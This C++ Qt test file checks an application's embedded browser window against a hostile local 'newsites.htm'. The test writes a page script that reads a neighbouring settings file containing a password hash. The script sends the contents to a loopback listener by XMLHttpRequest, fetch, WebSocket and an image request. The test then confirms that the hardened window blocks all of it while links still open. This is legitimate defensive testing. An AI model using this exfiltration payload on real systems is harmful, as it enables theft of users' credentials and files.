// The browser window over a hostile newsites.htm: the page's script would read the settings
// file beside it and send it out by XMLHttpRequest, fetch and a WebSocket; in the window it runs
// not at all and nothing reaches the listener, while the page's links still open their pages.
#include <unistd.h>

#include <QApplication>
#include <QDir>
#include <QFile>
#include <QSignalSpy>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTemporaryDir>
#include <QTest>
#include <QToolBar>
#include <QWebEnginePage>
#include <QWebEngineScript>
#include <QWebEngineView>

#include "browser/BrowserPages.h"
#include "browser/frmBrowser.h"
#include "tests/browser/SiteBrowserSupport.h"

using porvik::frmBrowser;
using test::Click;
using test::kLoadTimeout;
using test::OpenBrowser;
using test::WaitForPage;
using test::WriteFile;

namespace {

/// A loopback listener that only counts what reaches it: connections and bytes.
class CountingListener : public QObject {
  public:
    CountingListener() {
        connect(&server_, &QTcpServer::newConnection, this, [this] {
            while (QTcpSocket* socket = server_.nextPendingConnection()) {
                ++connections;
                connect(socket, &QTcpSocket::readyRead, socket,
                        [this, socket] { received += socket->readAll(); });
                connect(socket, &QTcpSocket::disconnected, socket, &QObject::deleteLater);
            }
        });
    }
    bool listen() { return server_.listen(QHostAddress::LocalHost); }
    quint16 port() const { return server_.serverPort(); }
    int connections = 0;
    QByteArray received;

  private:
    QTcpServer server_;
};

/// A newsites.htm as a hostile listing would make it: on load its script reads the settings
/// file beside it and sends it out by XMLHttpRequest, fetch and a WebSocket to `port`, and a
/// picture asks that port too. The page's title tells whether the script ran.
QByteArray HostileNewSites(const QString& secretFile, quint16 port) {
    const QByteArray secret = QUrl::fromLocalFile(secretFile).toEncoded();
    const QByteArray origin = "127.0.0.1:" + QByteArray::number(port);
    return "<title>New Sites</title><a href=\"103.htm\">Pizza - 103<script>"
           "document.title = 'script ran';"
           "var out = function (text) {"
           " try { var x = new XMLHttpRequest(); x.open('POST', 'http://" +
           origin +
           "/xhr');"
           " x.send(text); } catch (e) {}"
           " try { fetch('http://" +
           origin +
           "/fetch', {method: 'POST', body: text,"
           " mode: 'no-cors'}); } catch (e) {}"
           " try { var w = new WebSocket('ws://" +
           origin +
           "/ws');"
           " w.onopen = function () { w.send(text); }; } catch (e) {} };"
           "out('loaded');"
           "try { var r = new XMLHttpRequest(); r.open('GET', '" +
           secret +
           "');"
           " r.onload = function () { out(r.responseText); }; r.send(); } catch (e) {}"
           "</script><img src=\"http://" +
           origin + "/picture.png\"><br>\r\n";
}

}  // namespace

class tst_BrowserHostilePage : public QObject {
    Q_OBJECT

  private slots:
    void hostileHomePageRunsNoScriptAndReachesNothing() {
        CountingListener listener;
        QVERIFY(listener.listen());
        QTemporaryDir folder;
        QVERIFY(folder.isValid());
        const QString secret = folder.filePath(QStringLiteral("porvik.conf"));
        QVERIFY(WriteFile(secret, "[login]\npasswordHash=secret-hash\n"));
        QVERIFY(WriteFile(folder.filePath(QStringLiteral("newsites.htm")),
                          HostileNewSites(secret, listener.port())));
        QVERIFY(QDir::setCurrent(folder.path()));

        // The same page in a view with the engine's own settings reaches the listener: the
        // page is a working attack.
        {
            QWebEngineView plain;
            plain.load(porvik::BrowserHomeUrl(folder.path()));
            QTRY_VERIFY_WITH_TIMEOUT(listener.connections > 0, kLoadTimeout);
            QTRY_COMPARE_WITH_TIMEOUT(plain.title(), QStringLiteral("script ran"), kLoadTimeout);
        }
        QTest::qWait(500);  // what the plain view sent is counted before the window's turn
        listener.connections = 0;
        listener.received.clear();

        frmBrowser* window = OpenBrowser();
        QVERIFY(window);
        QSignalSpy finished(window->brwWebBrowser, &QWebEngineView::loadFinished);
        Click(window, QStringLiteral("Home"));
        QVERIFY(finished.wait(kLoadTimeout));
        QTest::qWait(1500);  // time for a script, a socket or a picture to reach out
        QCOMPARE(window->brwWebBrowser->title(), QStringLiteral("New Sites"));
        QCOMPARE(listener.connections, 0);
        QVERIFY2(listener.received.isEmpty(), listener.received.constData());
        // Its link still opens the listing's page beside it.
        QVERIFY(QDir(folder.path()).mkdir(QStringLiteral("sites")));
        QVERIFY(WriteFile(folder.filePath(QStringLiteral("sites/103.htm")),
                          "<html><head><title>Listing 103</title></head></html>\r\n"));
        window->brwWebBrowser->page()->runJavaScript(QStringLiteral("document.links[0].click()"),
                                                     QWebEngineScript::ApplicationWorld);
        WaitForPage(window, QStringLiteral("Listing 103"));
    }
};

int main(int argc, char** argv) {
    return test::RunBrowserTest<tst_BrowserHostilePage>(argc, argv, false);
}

#include "tst_BrowserHostilePage.moc"
